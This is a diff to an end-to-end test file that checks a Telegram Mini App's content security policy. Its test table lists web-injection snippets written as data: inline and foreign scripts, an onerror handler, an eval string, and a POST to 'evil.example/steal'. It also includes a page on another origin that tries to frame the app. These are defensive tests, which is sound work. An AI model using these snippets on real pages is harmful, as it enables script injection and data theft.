@@ -1,11 +1,21 @@
 // Hostile answers and ids against the phone inside Telegram, with the stand-in service and Worker:
 // a Worker that repeats what it was sent in its failure never puts a secret on the phone's screen,
-// and a lot id that is not a whole number never reaches a Worker path.
+// a lot id that is not a whole number never reaches a Worker path, a path that normalises to a
+// Steam password read is refused by the service, and the documents' content security policy
+// refuses what an injected text would try.
 import { mkdir } from 'node:fs/promises';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { join } from 'node:path';
 import { MINI_APP_PATHS, MINI_APP_SESSION_HEADER } from '../contracts/service/miniapp-session.ts';
 import { startStandIns, type StandIns } from '../stand-ins/cli.ts';
-import { openMiniAppInTelegram, signedLaunchData, type MiniAppInTelegram } from './harness.ts';
+import {
+  TELEGRAM_NIGHT_THEME,
+  miniAppAddress,
+  openMiniAppInTelegram,
+  signedLaunchData,
+  type MiniAppInTelegram,
+} from './harness.ts';
 
 const SHOTS = process.env.TOVREL_SHOTS;
 const CANARY = 'CANARYx7f3a9c1e5b';
@@ -158,4 +168,113 @@ test('a Steam password read in a form that normalises to the plain read is refus
   }
   const relayed = standIns.miniApp.relayed().slice(sent);
   expect(relayed.filter((record) => /\/(password|guard-code)$/.test(record.path))).toEqual([]);
+});
+
+describe('the content security policy of the Mini App’s documents', () => {
+  const VIOLATIONS = `
+    window.__csp = [];
+    document.addEventListener('securitypolicyviolation', (event) => {
+      window.__csp.push(event.effectiveDirective + ' ' + event.blockedURI);
+    });
+  `;
+  const violations = () => phone!.page.evaluate(() => (window as unknown as { __csp: string[] }).__csp);
+
+  test('the screens draw under it with nothing refused, Telegram’s script among them', async () => {
+    await phone?.close();
+    phone = await openMiniAppInTelegram(standIns, { noNavigation: true });
+    await phone.page.addInitScript(VIOLATIONS);
+    await phone.page.goto(miniAppAddress(standIns, '', signedLaunchData(standIns), TELEGRAM_NIGHT_THEME));
+    await phone.page.getByRole('navigation', { name: 'Разделы Mini App' }).waitFor({ timeout: 20_000 });
+    for (const section of ['Входящие', 'Лоты', 'Плагины']) {
+      await phone.page.getByRole('navigation', { name: 'Разделы Mini App' }).getByRole('link', { name: section }).tap();
+      await phone.page.waitForLoadState('networkidle');
+    }
+    expect(await phone.page.evaluate(() => typeof (window as unknown as { Telegram?: unknown }).Telegram)).toBe('object');
+    expect(await violations()).toEqual([]);
+  });
+
+  // What an injected text could try on the page, each refused by the policy.
+  test.each<[string, string, string]>([
+    [
+      'an inline script',
+      `const s = document.createElement('script'); s.textContent = 'window.__ran = true'; document.body.append(s);`,
+      'script-src-elem',
+    ],
+    [
+      'a foreign script',
+      `const s = document.createElement('script'); s.src = 'https://evil.example/x.js'; document.body.append(s);`,
+      'script-src-elem',
+    ],
+    ['eval from a timer', `setTimeout('window.__ran = true', 0);`, 'script-src'],
+    [
+      'an inline event handler',
+      `const i = document.createElement('img'); i.setAttribute('onerror', 'window.__ran = true'); i.src = 'data:,x'; document.body.append(i);`,
+      'script-src-attr',
+    ],
+    [
+      'a foreign picture',
+      `const i = document.createElement('img'); i.src = 'https://evil.example/p.png'; document.body.append(i);`,
+      'img-src',
+    ],
+    [
+      'a request to another origin',
+      `fetch('https://evil.example/steal', { method: 'POST', body: 'x' }).catch(() => {});`,
+      'connect-src',
+    ],
+    [
+      'a plugin object',
+      `const o = document.createElement('object'); o.data = 'https://evil.example/o.swf'; document.body.append(o);`,
+      'object-src',
+    ],
+    [
+      'a frame',
+      `const f = document.createElement('iframe'); f.src = 'https://evil.example/'; document.body.append(f);`,
+      'frame-src',
+    ],
+    [
+      'a form to another origin',
+      `const f = document.createElement('form'); f.action = 'https://evil.example/'; f.method = 'post'; document.body.append(f); f.submit();`,
+      'form-action',
+    ],
+  ])('%s is refused', async (_name, attack, directive) => {
+    await phone?.close();
+    phone = await openMiniAppInTelegram(standIns, { noNavigation: true });
+    await phone.page.addInitScript(VIOLATIONS);
+    await phone.page.goto(miniAppAddress(standIns, '', signedLaunchData(standIns), TELEGRAM_NIGHT_THEME));
+    await phone.page.getByRole('navigation', { name: 'Разделы Mini App' }).waitFor({ timeout: 20_000 });
+    // Run as the test's own code (outside the policy); what it asks of the page is the page's.
+    await phone.page.evaluate(attack).catch(() => undefined);
+    await expect
+      .poll(async () => (await violations()).some((entry) => entry.startsWith(directive)), { timeout: 5_000 })
+      .toBe(true);
+    expect(await phone.page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran)).toBeUndefined();
+  });
+
+  test('a page of another origin cannot frame the Mini App', async () => {
+    await phone?.close();
+    phone = await openMiniAppInTelegram(standIns, { noNavigation: true });
+    const target = miniAppAddress(standIns, '', signedLaunchData(standIns), TELEGRAM_NIGHT_THEME);
+    // Another origin on this machine with a page that frames the Mini App.
+    const framer = createServer((_request, response) => {
+      response.writeHead(200, { 'content-type': 'text/html' });
+      response.end(`<iframe src="${target}" width="390" height="600"></iframe>`);
+    });
+    await new Promise<void>((resolve) => framer.listen(0, '127.0.0.1', resolve));
+    try {
+      const { port } = framer.address() as AddressInfo;
+      const refused: string[] = [];
+      phone.page.on('requestfailed', (request) => refused.push(`${request.url()} ${request.failure()?.errorText}`));
+      await phone.page.goto(`http://127.0.0.1:${port}/`);
+      await expect.poll(() => refused.some((line) => line.includes('ERR_BLOCKED_BY_RESPONSE')), { timeout: 10_000 }).toBe(true);
+      const frame = phone.page.frames().find((entry) => entry !== phone!.page.mainFrame());
+      expect(
+        await frame
+          ?.locator('#root')
+          .count()
+          .catch(() => 0),
+      ).toBe(0);
+    } finally {
+      await new Promise((resolve) => framer.close(resolve));
+    }
+  });
 });
